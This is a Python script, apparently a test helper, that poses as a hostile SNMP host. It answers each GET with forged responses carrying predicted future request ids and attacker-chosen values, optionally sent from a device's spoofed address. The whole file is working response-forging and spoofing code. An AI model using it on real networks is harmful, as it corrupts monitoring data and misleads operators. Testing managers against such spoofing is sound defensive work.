#!/usr/bin/python3
# A hostile SNMPv1/v2c host: it never answers its own requests, but for every
# GET it receives it sends responses carrying the next request ids (as a
# manager numbering its requests in sequence would use them next), with the
# request's objects as INTEGER values, 100 ms after the request (once the
# manager has sent its next ones). Usage: snmp_forger.py ADDRESS PORT VALUE [FROM]
# With FROM the responses go out from FROM:PORT (a host that can send from
# a device's address). Prints "READY <port>" once bound, then one
# "GET <reqid>" line per request.
import sys
import time

from snmp_ber import integer, read_int, read_tlv, tlv, udp_socket


def parse_get(data):
    tag, message, _ = read_tlv(data, 0)
    if tag != 0x30:
        return None
    _, version, pos = read_tlv(message, 0)
    _, community, pos = read_tlv(message, pos)
    tag, pdu, _ = read_tlv(message, pos)
    if tag != 0xA0:
        return None
    _, reqid, pos = read_tlv(pdu, 0)
    _, _, pos = read_tlv(pdu, pos)
    _, _, pos = read_tlv(pdu, pos)
    _, varbinds, _ = read_tlv(pdu, pos)
    names = []
    pos = 0
    while pos < len(varbinds):
        _, vb, pos = read_tlv(varbinds, pos)
        _, name, _ = read_tlv(vb, 0)
        names.append(name)
    return read_int(version), community, read_int(reqid), names


def response(version, community, reqid, names, value):
    vbs = b"".join(tlv(0x30, tlv(0x06, n) + integer(value)) for n in names)
    pdu = tlv(0xA2, integer(reqid) + integer(0) + integer(0) + tlv(0x30, vbs))
    return tlv(0x30, integer(version) + tlv(0x04, community) + pdu)


def main():
    address, port, value = sys.argv[1], int(sys.argv[2]), int(sys.argv[3])
    sock = udp_socket(address, port)
    out = sock
    if len(sys.argv) > 4:
        out = udp_socket(sys.argv[4], port)
    print("READY %d" % sock.getsockname()[1], flush=True)
    while True:
        data, sender = sock.recvfrom(65535)
        try:
            parsed = parse_get(data)
        except (IndexError, ValueError):
            parsed = None
        if not parsed:
            continue
        version, community, reqid, names = parsed
        print("GET %d" % reqid, flush=True)
        time.sleep(0.1)
        for step in range(1, 4):
            out.sendto(response(version, community, reqid + step, names, value), sender)


if __name__ == "__main__":
    main()
